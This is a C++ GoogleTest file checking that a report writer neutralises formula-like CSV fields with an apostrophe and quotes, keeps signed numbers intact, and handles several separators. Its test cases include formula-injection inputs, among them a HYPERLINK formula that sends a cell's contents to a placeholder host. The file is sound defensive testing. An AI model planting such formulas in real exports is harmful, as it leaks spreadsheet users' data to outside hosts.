// One CSV field as the reports write it, for each separator: a text a spreadsheet would evaluate
// gets an apostrophe and quotes, a number with a sign stays as it is, raw text leaves every text
// as it is and still quotes the separator; and the quick test of the reports' quantity fields
// agrees with the field written.
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "report/csv_field.h"
#include "support/layers.h"

namespace qto::test {
namespace {

struct FieldCase {
  std::string value;
  char separator;
  std::string written;  // neutralised, the default
  std::string raw;      // with raw text
};

const std::vector<FieldCase> kFieldCases = {
    // Formula-like texts, each trigger.
    {"=9*9", ';', "\"'=9*9\"", "=9*9"},
    {"+1-2", ';', "\"'+1-2\"", "+1-2"},
    {"-Wall", ';', "\"'-Wall\"", "-Wall"},
    {"@SUM(A1:A9)", ';', "\"'@SUM(A1:A9)\"", "@SUM(A1:A9)"},
    {"\t=1", ';', "\"'\t=1\"", "\t=1"},
    {"\r=1", ';', "\"'\r=1\"", "\r=1"},
    {"=HYPERLINK(\"http://x.invalid/?leak=\"&A1,\"click\")", ';',
     "\"'=HYPERLINK(\"\"http://x.invalid/?leak=\"\"&A1,\"\"click\"\")\"",
     "\"=HYPERLINK(\"\"http://x.invalid/?leak=\"\"&A1,\"\"click\"\")\""},
    // Signs that make no number.
    {"-", ';', "\"'-\"", "-"},
    {"+", ';', "\"'+\"", "+"},
    {"--1", ';', "\"'--1\"", "--1"},
    {"-1.5 m", ';', "\"'-1.5 m\"", "-1.5 m"},
    {"-inf", ';', "\"'-inf\"", "-inf"},
    {"-nan", ';', "\"'-nan\"", "-nan"},
    // Numbers as the reports write them stay numbers.
    {"-1.5", ';', "-1.5", "-1.5"},
    {"-0", ';', "-0", "-0"},
    {"+3e2", ';', "+3e2", "+3e2"},
    {"-.5", ';', "-.5", "-.5"},
    {"-1.E-05", ';', "-1.E-05", "-1.E-05"},
    {"-330.960000000001", ';', "-330.960000000001", "-330.960000000001"},
    // Not formula-like: as it stands.
    {"", ';', "", ""},
    {"a=b", ';', "a=b", "a=b"},
    {"'=x", ';', "'=x", "'=x"},
    {"Wall -1", ';', "Wall -1", "Wall -1"},
    // Each separator: a neutralised text holding it is quoted once, a raw one quoted as ever.
    {"=A1;B1", ';', "\"'=A1;B1\"", "\"=A1;B1\""},
    {"=A1,B1", ',', "\"'=A1,B1\"", "\"=A1,B1\""},
    {"=A1,B1", ';', "\"'=A1,B1\"", "=A1,B1"},
    {"=A1|B1", '|', "\"'=A1|B1\"", "\"=A1|B1\""},
    {"\t=1", '\t', "\"'\t=1\"", "\"\t=1\""},
    {"-1,5", ',', "\"'-1,5\"", "\"-1,5\""},
    {"-1,5", ';', "\"'-1,5\"", "-1,5"},
    {"-1.5", ',', "-1.5", "-1.5"},
    {"-1.5", '|', "-1.5", "-1.5"},
    {"-1.5", '\t', "-1.5", "-1.5"},
};

TEST(CsvField, FormulaLikeTextsAreNeutralisedNumbersStayAndRawTextIsAsItIs) {
  for (const FieldCase& k : kFieldCases) {
    for (const bool raw : {false, true}) {
      SCOPED_TRACE("value [" + k.value + "] separator [" + std::string(1, k.separator) + "]" + (raw ? " raw" : ""));
      const CsvFieldStyle style{k.separator, raw};
      std::string line = "x";
      AppendField(line, k.value, style);
      const std::string& expected = raw ? k.raw : k.written;
      EXPECT_EQ(line, "x" + expected);
      // The reports copy a quantity field as it stands unless NeedsRewrite says otherwise.
      EXPECT_EQ(NeedsRewrite(k.value, style), expected != k.value);
    }
  }
}

}  // namespace
}  // namespace qto::test
